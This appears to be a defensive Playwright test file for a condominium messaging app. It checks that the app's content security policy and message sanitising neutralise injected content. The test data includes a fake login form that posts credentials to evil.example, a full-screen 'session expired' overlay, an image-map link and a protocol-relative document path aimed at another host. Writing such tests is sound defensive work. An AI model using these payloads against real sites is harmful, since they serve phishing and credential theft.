/*
 * Playwright tests that put unwelcome content in front of the app and check that it has no effect
 * outside its place. The policy tests gather refusals through cspReports, which has to be set up
 * before the page loads. The message and document tests change rows in the server's SQLite file
 * with rewriteMessages, then log in and open the first message as a resident would. The outcome is
 * read from the page itself and, where another origin is involved, also from a record of the
 * requests made to it.
 */
import Database from 'better-sqlite3';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import {
  downloadTab,
  expect,
  foreignHits,
  loginAs,
  openFirstMessage,
  openTerm,
  shellTitle,
  tapAlertButton,
  test,
} from './fixtures';

/** Every Content-Security-Policy report of the page: violation events, then the console's own lines. */
async function cspReports(page: Page) {
  // Both this listener and the init script must be in place before navigation. The array is handed
  // out live, so lines that arrive later show up in what the caller already holds.
  const lines: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) lines.push(m.text());
  });
  // An init script runs in each new document before the page's own scripts, so early violations
  // are caught too. It also starts the list afresh, so violations() covers the current document
  // only.
  await page.addInitScript(() => {
    const w = window as unknown as { __csp: string[] };
    w.__csp = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      w.__csp.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  return {
    violations: () => page.evaluate(() => (window as unknown as { __csp: string[] }).__csp),
    lines,
  };
}

/** Rewrites the signed-in resident's unread messages, the way the condominium's system could send them. */
function rewriteMessages(
  dbFile: string,
  fields: { mensagem?: string; referencia_modulo?: string; url?: string },
) {
  // The file is opened for each call and closed in the finally block, so the handle is released
  // even when the statement throws.
  const db = new Database(dbFile);
  try {
    const sets = Object.keys(fields).map((k) => `${k} = @${k}`);
    db.prepare(
      `UPDATE mensagens SET ${sets.join(', ')}
       WHERE visualizado = 'n' AND usuario_id = (SELECT id FROM usuarios WHERE username = 'morador')`,
    ).run(fields);
  } finally {
    db.close();
  }
}

test.describe('the content security policy', () => {
  let other: ReturnType<typeof createServer>;
  let otherOrigin = '';
  let otherHits = 0;
  test.beforeEach(async () => {
    // Hits are counted per request, not per connection, and start from zero for each test.
    otherHits = 0;
    other = createServer((_, res) => {
      otherHits++;
      res.end('<p>outra origem</p>');
    });
    // Port 0 lets the system pick a free port, so the address can be read only once the server is
    // listening.
    await new Promise<void>((r) => other.listen(0, '127.0.0.1', r));
    otherOrigin = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;
  });
  test.afterEach(async () => {
    // The browser may have opened a connection ahead of a request it never made.
    other.closeAllConnections();
    await new Promise<void>((r) => other.close(() => r()));
  });

  test('runs no injected inline script and loads no frame from another origin', async ({ page, server }) => {
    const reports = await cspReports(page);
    await page.goto(server + '/');
    await expect(page.getByRole('button', { name: 'Login' })).toBeVisible();
    // An inline script that is allowed runs synchronously when appended, so the flag can be read
    // straight after, without waiting.
    const ran = await page.evaluate(() => {
      const w = window as unknown as { __inline?: boolean };
      const s = document.createElement('script');
      s.textContent = 'window.__inline = true';
      document.body.append(s);
      return w.__inline ?? false;
    });
    expect(ran).toBe(false);
    await page.evaluate((src) => {
      const f = document.createElement('iframe');
      f.src = src;
      document.body.append(f);
    }, otherOrigin + '/');
    // One report per policy that refuses it: the page's own, and the server's header where it sends one.
    await expect
      .poll(async () => [...new Set(await reports.violations())].sort())
      .toEqual(['frame-src ' + otherOrigin, 'script-src-elem inline']);
    // The console may also hold a line for each refusing policy, so two refusals set a lower
    // bound, not an exact count.
    await expect.poll(() => reports.lines.length).toBeGreaterThanOrEqual(2);
    // Checked after the reports have come in, when the frame has already been refused.
    expect(otherHits).toBe(0);
  });
});

test('the term of acceptance shows formatted and raises no policy violation @dias', async ({
  page,
  server,
  clock,
}) => {
  const reports = await cspReports(page);
  const dialogs: string[] = [];
  // A page dialog blocks the page until it is answered once a listener is attached, so it is
  // dismissed as well as recorded.
  page.on('dialog', (d) => (dialogs.push(d.message()), d.dismiss()));
  await loginAs(page, server);
  await openTerm(page, clock);
  const term = page.getByRole('alertdialog', { name: 'Termo de Aceite' });
  // A real b element proves that the markup was rendered and not printed as text.
  await expect(term.locator('b')).toHaveText('30 pessoas');
  await expect(term.getByText('Capacidade máxima:')).toBeVisible();
  await term.getByRole('button', { name: /cancelar/i }).click();
  await expect(term).toHaveCount(0);
  await tapAlertButton(page, 'NÃO Aceitou o Termo de aceite!');
  expect(await reports.violations()).toEqual([]);
  expect(reports.lines).toEqual([]);
  expect(dialogs).toEqual([]);
});

test.describe('a message body', () => {
  test('draws a fixed full-screen layer inside its own box only', async ({ page, server, dbFile }) => {
    rewriteMessages(dbFile, {
      mensagem:
        '<p>Leia com atenção.</p><div style="position: fixed; inset: 0; z-index: 2147483647; ' +
        'background: #c00; color: #fff">Sessão expirada</div>',
    });
    await loginAs(page, server);
    await openFirstMessage(page);
    const body = page.locator('.corpo').filter({ visible: true });
    const layer = body.getByText('Sessão expirada');
    await expect(layer).toBeVisible();
    // Measured once the screen has come to rest: it slides in.
    await expect(async () => {
      // boundingBox gives null for an element that isn't visible. Reading from it then throws, and
      // toPass simply tries again.
      const box = (await body.boundingBox())!;
      const drawn = (await layer.boundingBox())!;
      expect(drawn.x).toBeGreaterThanOrEqual(box.x);
      expect(drawn.y).toBeGreaterThanOrEqual(box.y);
      expect(drawn.x + drawn.width).toBeLessThanOrEqual(box.x + box.width);
      expect(drawn.y + drawn.height).toBeLessThanOrEqual(box.y + box.height);
    }).toPass({ timeout: 5000 });
    // The rest of the screen stays the app's: its button still takes the tap.
    await expect(
      page.getByRole('button', { name: 'Marcar Visualizada' }).filter({ visible: true }),
    ).toBeVisible();
    // The wait is registered before the click, or a quick request could be missed. The click also
    // requires that the button itself receives the pointer, so a layer lying over it would fail
    // the test.
    const tapped = page.waitForRequest((r) => r.url().endsWith('/api/marcarMsgLida'));
    await page.getByRole('button', { name: 'Marcar Visualizada' }).filter({ visible: true }).click();
    await tapped;
  });

  test('offers no image-map link and no form, and a tap on its image goes nowhere', async ({
    page,
    server,
    dbFile,
    context,
  }) => {
    const hits = await foreignHits(context);
    rewriteMessages(dbFile, {
      mensagem:
        '<img src="icon.svg" width="300" height="150" usemap="#m" alt="Mapa do condomínio">' +
        '<map name="m"><area shape="rect" coords="0,0,300,150" href="https://evil.example/map"></map>' +
        '<form action="https://evil.example/login" method="post"><input name="u" aria-label="Usuário">' +
        '<input type="password" name="p"><button>Entrar</button></form>',
    });
    await loginAs(page, server);
    await openFirstMessage(page);
    const body = page.locator('.corpo').filter({ visible: true });
    await expect(body.getByRole('img', { name: 'Mapa do condomínio' })).toBeVisible();
    await expect(body.getByRole('button', { name: 'Entrar' })).toHaveCount(0);
    await expect(body.getByRole('textbox')).toHaveCount(0);
    // The role queries above skip hidden elements, and a password input has no textbox role. This
    // plain selector covers both cases.
    await expect(body.locator('area, form, input')).toHaveCount(0);
    const before = page.url();
    // The point (50, 50) lies inside the area's rectangle, 0 to 300 across and 0 to 150 down, so a
    // working image map would follow its link.
    await body.getByRole('img', { name: 'Mapa do condomínio' }).click({ position: { x: 50, y: 50 } });
    await expect(shellTitle(page)).toHaveText('Mensagem');
    expect(page.url()).toBe(before);
    // A link can also open in a new tab, which would leave this page's address unchanged.
    expect(context.pages()).toHaveLength(1);
    expect(hits).toEqual([]);
  });
});

test('a document path that reads as another server’s address opens below the documents’ base, never there', async ({
  page,
  server,
  dbFile,
  context,
}) => {
  const hits = await foreignHits(context);
  // A value starting with two slashes, resolved as a link, names another host. The rows are
  // changed before the login, so what the app fetches afterwards holds the new value.
  rewriteMessages(dbFile, { referencia_modulo: 'Documentos', url: '//evil.example/x.pdf' });
  await loginAs(page, server);
  await openFirstMessage(page);
  const tab = await downloadTab(page);
  // The three slashes are the one that ends the base and the two that begin the stored value,
  // which shows that it was appended and not resolved.
  expect(tab.url()).toBe(`${server}/documentos///evil.example/x.pdf`);
  expect(hits).toEqual([]);
});
